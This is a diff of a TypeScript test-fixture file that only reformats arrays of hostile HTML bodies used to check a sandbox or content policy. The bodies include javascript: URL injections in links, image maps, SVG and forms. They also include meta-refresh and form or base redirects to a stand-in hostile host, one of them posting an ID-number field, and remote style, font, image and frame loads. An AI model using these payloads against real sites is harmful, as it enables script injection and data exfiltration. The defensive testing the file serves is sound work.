@@ -36,7 +36,10 @@ export const HOSTILE_BODIES: [string, string][] = [
   ['javascript: link', `<a href="javascript:${run('a-href')}">a</a>`],
   ['javascript: link, spaced and mixed case', `<a href="  JaVaScRiPt:${run('a-case')}">b</a>`],
   ['javascript: link with an encoded tab', `<a href="java&#x09;script:${run('a-tab')}">c</a>`],
-  ['javascript: image map', `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m"><map name="m"><area shape="rect" coords="0,0,10,10" href="javascript:${run('area')}"></map>`],
+  [
+    'javascript: image map',
+    `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m"><map name="m"><area shape="rect" coords="0,0,10,10" href="javascript:${run('area')}"></map>`,
+  ],
   ['javascript: svg link', `<svg><a xlink:href="javascript:${run('svg-a')}"><text y="20">d</text></a></svg>`],
   ['javascript: form action', `<form action="javascript:${run('form')}"><button>e</button></form>`],
   ['javascript: button formaction', `<form><button formaction="javascript:${run('formaction')}">f</button></form>`],
@@ -57,29 +60,53 @@ export const HOSTILE_BODIES: [string, string][] = [
  * covered by no directive.
  */
 export const NAVIGATING_BODIES: [string, string, string, 'form-action' | 'base-uri' | null][] = [
-  ['refresh to a web address', `<meta http-equiv="refresh" content="0;url=https://${HOSTILE_HOST}/refresh">`, '/refresh', null],
-  ['refresh in a second head', `</body><head><meta http-equiv="refresh" content="0; URL='https://${HOSTILE_HOST}/late'"></head>`, '/late', null],
+  [
+    'refresh to a web address',
+    `<meta http-equiv="refresh" content="0;url=https://${HOSTILE_HOST}/refresh">`,
+    '/refresh',
+    null,
+  ],
+  [
+    'refresh in a second head',
+    `</body><head><meta http-equiv="refresh" content="0; URL='https://${HOSTILE_HOST}/late'"></head>`,
+    '/late',
+    null,
+  ],
   [
     'form posted elsewhere',
     `<form action="https://${HOSTILE_HOST}/post" method="post"><input name="cpf" value="12345678909"><button>Confirmar</button></form>`,
     '/post',
     'form-action',
   ],
-  ['form sent by GET elsewhere', `<form action="https://${HOSTILE_HOST}/get"><button>Ver</button></form>`, '/get', 'form-action'],
+  [
+    'form sent by GET elsewhere',
+    `<form action="https://${HOSTILE_HOST}/get"><button>Ver</button></form>`,
+    '/get',
+    'form-action',
+  ],
   [
     'button formaction elsewhere',
     `<form><button formaction="https://${HOSTILE_HOST}/formaction" formmethod="post">Enviar</button></form>`,
     '/formaction',
     'form-action',
   ],
-  ['relative link under a base elsewhere', `<base href="https://${HOSTILE_HOST}/"><a href="page">abrir</a>`, '/page', 'base-uri'],
+  [
+    'relative link under a base elsewhere',
+    `<base href="https://${HOSTILE_HOST}/"><a href="page">abrir</a>`,
+    '/page',
+    'base-uri',
+  ],
 ];
 
 /** [case, body, what it would fetch]: none of these may reach another host. */
 export const REMOTE_LOADS: [string, string, string][] = [
   ['style sheet', `<link rel="stylesheet" href="https://${HOSTILE_HOST}/sheet.css">`, '/sheet.css'],
   ['@import', `<style>@import url("https://${HOSTILE_HOST}/import.css");</style>`, '/import.css'],
-  ['web font', `<style>@font-face{font-family:x;src:url(https://${HOSTILE_HOST}/font.woff)}p{font-family:x}</style><p>fonte</p>`, '/font.woff'],
+  [
+    'web font',
+    `<style>@font-face{font-family:x;src:url(https://${HOSTILE_HOST}/font.woff)}p{font-family:x}</style><p>fonte</p>`,
+    '/font.woff',
+  ],
   ['image over http', `<img src="http://${HOSTILE_HOST}/plain.png">`, '/plain.png'],
   ['background over http', `<div style="background:url(http://${HOSTILE_HOST}/bg.png);height:10px"></div>`, '/bg.png'],
   ['frame', `<iframe src="https://${HOSTILE_HOST}/frame.html"></iframe>`, '/frame.html'],
